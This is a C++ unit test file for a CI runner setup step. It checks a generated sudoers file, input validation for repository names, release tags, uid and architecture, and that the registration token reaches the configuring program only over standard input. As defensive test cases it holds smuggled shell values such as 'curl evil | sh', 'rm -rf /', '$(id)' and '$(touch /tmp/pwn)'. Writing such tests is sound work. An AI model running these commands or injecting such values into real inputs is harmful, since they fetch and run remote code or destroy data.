// CI runner steps: the sudoers drop-in byte for byte and as visudo reads it,
// the checks on values from outside (repository, release tag, architecture)
// before they reach a root shell, a drop-in visudo rejects never installed,
// and the registration token on the configuring program's standard input
// only, on the recording fake.
#include "steps/ci.h"

#include <fcntl.h>
#include <gmock/gmock.h>
#include <gtest/gtest.h>
#include <unistd.h>

#include "core/strings.h"
#include "support/fake_remote_runner.h"
#include "support/sshd.h"
#include "support/step_log.h"

namespace vorl::steps {
namespace {

using sshtest::FakeCall;
using sshtest::FakeRemoteRunner;
using ::testing::Contains;
using ::testing::HasSubstr;
using ::testing::Not;

// Each test builds its own, so scripted answers and recorded commands do not carry over from one
// test to the next.
struct Env : test::StepLog {
  FakeRemoteRunner fake;
  std::string logText() const { return Text(); }
};

ssh::CommandOutput ok(std::string out = "") { return {std::move(out), "", 0}; }
ssh::CommandOutput exitWith(int code, std::string err = "") { return {"", std::move(err), code}; }

// The uid passed in appears three times: in the comment and in the two root rules. The other rules
// name the user vorl, so they stay the same for every uid.
TEST(CISudoersText, ByteExact) {
  EXPECT_EQ(
      CISudoers(1001),
      "# Vorl CI: what the GitHub Actions runner (user vorl) may run through sudo without a password.\n"
      "# The runner executes pull-request code, so every rule is one command with all of its\n"
      "# arguments fixed (no wildcard, no SETENV, no editor), and only the first two run as root.\n"
      "#\n"
      "# Start vorl's service manager (uid 1001) when a run finds it stopped, and stop it to end every\n"
      "# user service a run left behind, including a platform build that no longer answers.\n"
      "vorl ALL=(root) NOPASSWD: /usr/bin/systemctl start user@1001.service\n"
      "vorl ALL=(root) NOPASSWD: /usr/bin/systemctl stop user@1001.service\n"
      "#\n"
      "# The workflow's commands on the platform's own files and user units. /opt/vorl belongs to vorl,\n"
      "# so root would follow any link vorl planted there: these run as vorl itself, which a plain\n"
      "# `sudo <command>` does by the runas_default below, and reach nothing vorl cannot reach anyway.\n"
      "Cmnd_Alias VORL_PLATFORM = /usr/bin/rm -rf /opt/vorl/apps/platform/.output, \\\n"
      "    /usr/bin/cp -r apps/platform/.output /opt/vorl/apps/platform/.output, \\\n"
      "    /usr/bin/cp /opt/vorl/.env.base /opt/vorl/.env, \\\n"
      "    /usr/bin/cp /opt/vorl/.env /opt/vorl/.env.base, \\\n"
      "    /usr/bin/chmod 600 /opt/vorl/.env, \\\n"
      "    /usr/bin/tee -a /opt/vorl/.env\n"
      "# The platform's user unit through vorl's own service manager; only the two variables that\n"
      "# find that manager pass from the caller's environment.\n"
      "Cmnd_Alias VORL_UNITS = /usr/bin/systemctl --user daemon-reload, \\\n"
      "    /usr/bin/systemctl --user start vorl, /usr/bin/systemctl --user stop vorl, \\\n"
      "    /usr/bin/systemctl --user restart vorl, /usr/bin/systemctl --user is-active vorl, \\\n"
      "    /usr/bin/systemctl --user reset-failed vorl\n"
      "Defaults!VORL_PLATFORM, VORL_UNITS runas_default=vorl\n"
      "Defaults!VORL_UNITS env_keep += \"XDG_RUNTIME_DIR DBUS_SESSION_BUS_ADDRESS\"\n"
      "vorl ALL=(vorl) NOPASSWD: VORL_PLATFORM, VORL_UNITS\n");
}

// Checks the properties of the rules and not their wording, so it still guards them when the exact
// text above is changed on purpose. It uses another uid, 999, to show that the number in the rules
// follows the argument.
TEST(CISudoersText, OnlyTheServiceManagerRunsAsRootAndNothingIsAPattern) {
  int rootRules = 0;
  for (const auto& line : core::Lines(CISudoers(999))) {
    // Comment lines have to be skipped: the header itself contains the word SETENV and would fail
    // the checks below.
    if (line.empty() || line[0] == '#') continue;
    EXPECT_THAT(line, Not(HasSubstr("*"))) << line;
    EXPECT_THAT(line, Not(HasSubstr("SETENV"))) << line;
    EXPECT_THAT(line, Not(HasSubstr("/snap/"))) << line;
    EXPECT_THAT(line, Not(HasSubstr("ALL=(ALL)"))) << line;
    // A rule that runs as root must match the whole pattern, so it can name nothing but start or
    // stop of this one user's service manager.
    if (line.find("=(root)") != std::string::npos) {
      ++rootRules;
      EXPECT_THAT(line,
                  ::testing::MatchesRegex(
                      "vorl ALL=\\(root\\) NOPASSWD: /usr/bin/systemctl (start|stop) user@999\\.service"));
    }
  }
  // Without the count, a text with no root rules at all would pass, as the pattern above would
  // never be tried.
  EXPECT_EQ(rootRules, 2);
}

TEST(CISudoersText, PassesVisudo) {
  if (::access("/usr/sbin/visudo", X_OK) != 0) GTEST_SKIP() << "visudo is not installed here";
  sshtest::TempDir dir;
  const std::string path = dir.file("vorl-ci");
  // Mode 0440 is the usual one for sudoers files.
  sshtest::WriteText(path, CISudoers(1001), 0440);
  // -c only checks and -f names the file, so the machine's own sudoers are neither checked nor
  // changed.
  auto r = sshtest::RunProgram({"/usr/sbin/visudo", "-cf", path});
  ASSERT_TRUE(r) << r.error().message();
  EXPECT_EQ(r->status.code, 0) << r->out << r->err;
  // The check can fail: a wildcard with a stray colon is refused.
  sshtest::WriteText(path, "vorl ALL=(root) NOPASSWD: /usr/bin/chown vorl:vorl /opt/vorl\n", 0440);
  // The colon in vorl:vorl is not escaped, and sudoers syntax requires a backslash before a colon
  // in a command's arguments. A nonzero code here shows that the success above means something.
  auto bad = sshtest::RunProgram({"/usr/sbin/visudo", "-cf", path});
  ASSERT_TRUE(bad) << bad.error().message();
  EXPECT_NE(bad->status.code, 0);
}

// The accepted form is one owner, one slash and one name. The refused cases cover a missing part,
// a third part, the path names "." and "..", hyphens that lead or are doubled in the owner, and
// characters that a shell would act on.
TEST(CIValues, RunnerRepo) {
  struct Case {
    const char* repo;
    bool valid;
  } cases[] = {
      {"ostrel/codebase", true},
      {"a/b", true},
      {"my-org/repo.name_2", true},
      {"owner", false},
      {"/repo", false},
      {"owner/", false},
      {"-owner/repo", false},
      {"own--er/repo", false},
      {"owner/..", false},
      {"owner/.", false},
      {"owner/re po", false},
      {"owner/repo/extra", false},
      {"owner/repo\"; rm -rf /", false},
      {"owner/$(id)", false},
      {"0123456789012345678901234567890123456789/r", false},  // 40-character owner
  };
  for (const auto& c : cases) EXPECT_EQ(ValidRunnerRepo(c.repo), c.valid) << c.repo;
}

// The tag is used twice in the address: the directory keeps its "v" and the file name drops it, so
// v2.321.0 gives .../v2.321.0/actions-runner-linux-x64-2.321.0.tar.gz. A tag of any other shape is
// refused, because it would end up inside a shell command.
TEST(CIValues, DownloadURLFromReleaseResponse) {
  struct Case {
    const char* json;
    const char* arch;
    const char* tarball;  // empty: an error holding `error`
    const char* error;
  } cases[] = {
      {R"({"tag_name":"v2.321.0","name":"x"})", "x64",
       "https://github.com/actions/runner/releases/download/v2.321.0/actions-runner-linux-x64-2.321.0.tar.gz",
       ""},
      {R"({"tag_name":"v2.330.1"})", "arm64",
       "https://github.com/actions/runner/releases/download/v2.330.1/"
       "actions-runner-linux-arm64-2.330.1.tar.gz",
       ""},
      {"not json", "x64", "", "parsing release response: "},
      {R"({"name":"x"})", "x64", "", "no tag_name in release response"},
      {R"({"tag_name":""})", "x64", "", "no tag_name in release response"},
      {R"({"tag_name":"v2.1.0; curl evil | sh"})", "x64", "", "unexpected runner release tag"},
      {R"({"tag_name":"v2.1.0'"})", "x64", "", "unexpected runner release tag"},
      {R"({"tag_name":"2.321.0"})", "x64", "", "unexpected runner release tag"},
  };
  ::unsetenv("VORL_GITHUB_URL");
  // VORL_GITHUB_URL is cleared before the loop so that a value from the developer's environment
  // cannot change the expected addresses.
  for (const auto& c : cases) {
    auto got = BuildRunnerDownloadURL(c.json, c.arch);
    if (*c.tarball) {
      ASSERT_TRUE(got) << c.json << ": " << got.error().message();
      EXPECT_EQ(got->TarballURL, c.tarball);
      std::string sum = c.tarball;
      // ".tar.gz" is 7 characters long; replacing them gives the checksum file's name next to the
      // tarball.
      sum.replace(sum.size() - 7, 7, "-sha256sum.txt");
      EXPECT_EQ(got->ChecksumURL, sum);
    } else {
      ASSERT_FALSE(got) << c.json;
      // Only a part is compared, since the parsing error goes on with the JSON parser's own words.
      EXPECT_THAT(got.error().message(), HasSubstr(c.error)) << c.json;
    }
  }
}

TEST(CIValues, RunnerArch) {
  // The newline that `uname -m` prints is accepted here, and the error for armv7l below shows the
  // name without it.
  EXPECT_EQ(RunnerArch("x86_64\n").value(), "x64");
  EXPECT_EQ(RunnerArch("aarch64").value(), "arm64");
  auto bad = RunnerArch("armv7l\n");
  ASSERT_FALSE(bad);
  EXPECT_EQ(bad.error().message(), "unsupported architecture: armv7l (expected x86_64 or aarch64)");
}

TEST(CISudoersStep, RejectedDropInIsNeverInstalled) {
  Env e;
  e.fake.On("id -u vorl", ok("1001\n"));
  // Of all the commands only the validation fails; the default answer below lets the others
  // succeed, so nothing else can stop the step.
  e.fake.OnContains("visudo -cf", exitWith(1, "parse error\n"));
  e.fake.SetDefault(ok());
  auto st = WriteCISudoers(core::Context::Background(), e.fake, e.log);
  ASSERT_FALSE(st);
  EXPECT_THAT(st.error().message(), HasSubstr("sudoers validation failed: exit code 1"));
  // The space before the path limits the match to the installed file as an argument of its own, so
  // a temporary file under another path is still allowed.
  for (const auto& cmd : e.fake.Commands())
    EXPECT_THAT(cmd, Not(HasSubstr(" /etc/sudoers.d/vorl-ci"))) << cmd;
}

TEST(CISudoersStep, UnexpectedUidIsRefused) {
  Env e;
  // The output starts with a valid number, so a parser that stopped at the first non-digit would
  // accept it. The uid goes into rules that run as root, so the whole answer has to be a number.
  e.fake.On("id -u vorl", ok("1001; touch /x\n"));
  e.fake.SetDefault(ok());
  auto st = WriteCISudoers(core::Context::Background(), e.fake, e.log);
  ASSERT_FALSE(st);
  EXPECT_THAT(st.error().message(), HasSubstr("reading vorl's uid"));
}

TEST(CIRunnerStep, UnsupportedArchitectureCreatesNothing) {
  Env e;
  e.fake.On("uname -m", ok("armv7l\n"));
  e.fake.SetDefault(ok());
  auto st = InstallActionsRunner(core::Context::Background(), e.fake, "o/r", "TOKEN", "", e.log,
                                 [](std::string_view) {});
  ASSERT_FALSE(st);
  EXPECT_EQ(st.error().message(), "unsupported architecture: armv7l (expected x86_64 or aarch64)");
  // The one command is `uname -m`: the architecture is checked before anything is created or
  // downloaded.
  EXPECT_EQ(e.fake.Commands().size(), 1u);
}

TEST(CIRunnerStep, TokenOnlyOnStandardInput) {
  Env e;
  // Holds a command substitution and both kinds of quotes, so a token that reached a shell
  // unquoted, or with only one kind of quoting, would be altered or run.
  const std::string token = "AB$(touch /tmp/pwn)'\"CD";
  e.fake.On("uname -m", ok("x86_64\n"));
  // These two failing tests describe a machine with no configured runner and no runner directory,
  // so the step goes through the full installation.
  e.fake.OnContains("test -f $d/.runner", exitWith(1));
  e.fake.OnContains("test -e /opt/actions-runner", exitWith(1));
  e.fake.OnContains("releases/latest", ok(R"({"tag_name":"v2.321.0"})"));
  e.fake.SetDefault(ok());
  auto st = InstallActionsRunner(core::Context::Background(), e.fake, "o/r", token, "", e.log,
                                 [](std::string_view) {});
  ASSERT_TRUE(st) << st.error().message();
  bool configured = false;
  for (const auto& c : e.fake.Calls()) {
    // Searches for the first three characters only, because escaping could change the later ones
    // and hide a leaked token from a search for the whole.
    EXPECT_THAT(c.command, Not(HasSubstr("AB$"))) << c.command;
    EXPECT_THAT(c.command, Not(HasSubstr("--token"))) << c.command;
    if (c.command.find("config.sh") != std::string::npos) {
      configured = true;
      EXPECT_EQ(c.kind, FakeCall::Kind::RunStreamWithStdin);
      // The token is sent as one line, ended by a newline, and arrives otherwise unchanged.
      EXPECT_EQ(c.input, token + "\n");
      // The labels argument was empty, so vorl-test is the default label.
      EXPECT_THAT(c.command, HasSubstr("--labels vorl-test --name vorl-ci"));
    } else {
      EXPECT_THAT(c.input, Not(HasSubstr("AB$"))) << c.command;
    }
  }
  // Makes sure that the branch above ran at least once; otherwise the checks on the input would
  // prove nothing.
  EXPECT_TRUE(configured);
  EXPECT_THAT(e.logText(), Not(HasSubstr("AB$")));
}

TEST(CIRunnerStep, RefusesValuesThatWouldChangeTheShellCommand) {
  // Each case has one bad value and keeps the others valid, so the expected error can only come
  // from that value. An empty labels string is valid; an empty token is not.
  struct Case {
    const char* repo;
    const char* labels;
    const char* token;
    const char* error;
  } cases[] = {
      {"o/r\"; id; \"", "", "t", "invalid runner repository"},
      {"o/r", "a b", "t", "invalid runner labels"},
      {"o/r", "", "", "registration token must be one non-empty line"},
      {"o/r", "", "a\nb", "registration token must be one non-empty line"},
  };
  for (const auto& c : cases) {
    Env e;
    e.fake.SetDefault(ok());
    // The token comes before the labels in this call, the reverse of their order in the table.
    auto st = InstallActionsRunner(core::Context::Background(), e.fake, c.repo, c.token, c.labels, e.log,
                                   [](std::string_view) {});
    ASSERT_FALSE(st) << c.repo;
    EXPECT_THAT(st.error().message(), HasSubstr(c.error));
    // Every command would have succeeded, so an empty list shows that the values are checked
    // before the first command is sent.
    EXPECT_TRUE(e.fake.Commands().empty());
  }
}

}  // namespace
}  // namespace vorl::steps
